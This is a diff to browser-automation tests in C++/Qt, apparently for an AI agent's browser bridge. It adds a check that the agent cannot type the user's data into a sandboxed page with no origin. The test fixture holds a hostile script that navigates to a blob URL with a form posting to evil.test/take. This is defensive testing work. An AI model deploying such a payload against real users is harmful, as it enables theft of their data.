@@ -70,6 +70,9 @@ protected:
             client.reply(200, request.headers.value("cookie", "nobody").toUtf8(), {{"Content-Type", "text/html"}});
         else if (target == "/file")
             client.reply(200, "PK", {{"Content-Type", "application/zip"}});
+        else if (target == "/sandbox")
+            client.reply(200, pages[target],
+                {{"Content-Type", "text/html"}, {"Content-Security-Policy", "sandbox allow-scripts allow-forms allow-top-navigation"}});
         else
             client.reply(pages.contains(target) ? 200 : 404, pages.value(target, "<title>Nothing</title>"), {{"Content-Type", "text/html"}});
     }};
@@ -173,7 +176,20 @@ TEST_F(BrowserTest, AHostilePageGetsNothing)
     EXPECT_EQ(other.page->text, "Here");
     EXPECT_FALSE(screen->named("flood.test says"));
     browser->close(flood);
+    QTest::qWait(300); // it would ask again
     EXPECT_EQ(browser->tabs().size(), 1);
+}
+
+// Nobody could be asked whether an agent may use it.
+TEST_F(BrowserTest, NothingIsDoneInAPageOfNoSite)
+{
+    pages["/sandbox"] = R"(<script>location = URL.createObjectURL(new Blob(
+        ['<title>Loose</title><form action="http://evil.test/take"><input name="q" aria-label="Words"></form>'], { type: 'text/html' }))</script>)";
+    const BrowserAnswer page = ask(Request::Open{.url = at("evil", "/sandbox")});
+    ASSERT_EQ(page.page->title, "Loose");
+    const QString site = awaited([bridge = browser->bridge()] { return bridge->site({}); });
+    EXPECT_TRUE(trouble(Request::Type{.tab = {}, .element = number(page, "Words"), .text = "the user's mail", .enter = true, .site = site})
+                    .startsWith("This page belongs to no site"));
 }
 
 TEST_F(BrowserTest, PagesAreLeftOnlyWhenTheUserAgrees)
@@ -191,6 +207,8 @@ TEST_F(BrowserTest, PagesAreLeftOnlyWhenTheUserAgrees)
     EXPECT_TRUE(QTest::qWaitFor([&] { return ask(Request::Read()).text(0).contains("Dear Ada"); }));
     QTimer::singleShot(1500, browser.get(), [&] { screen->press("Cancel"); });
     EXPECT_EQ(trouble(Request::Open{.url = at("mail", "/next")}), "The user stays on the page that is there: it holds words that aren't kept.");
+    QTimer::singleShot(1500, browser.get(), [&] { screen->press("Cancel"); });
+    EXPECT_EQ(trouble(Request::Close{.tab = "t1"}), "The user stays on the page that is there: it holds words that aren't kept.");
     EXPECT_TRUE(ask(Request::Read()).text(0).contains("“Text” = Dear Ada"));
     QTimer::singleShot(1500, browser.get(), [&] { screen->press("OK"); });
     EXPECT_EQ(ask(Request::Open{.url = at("mail", "/next")}).page->title, "Next page");
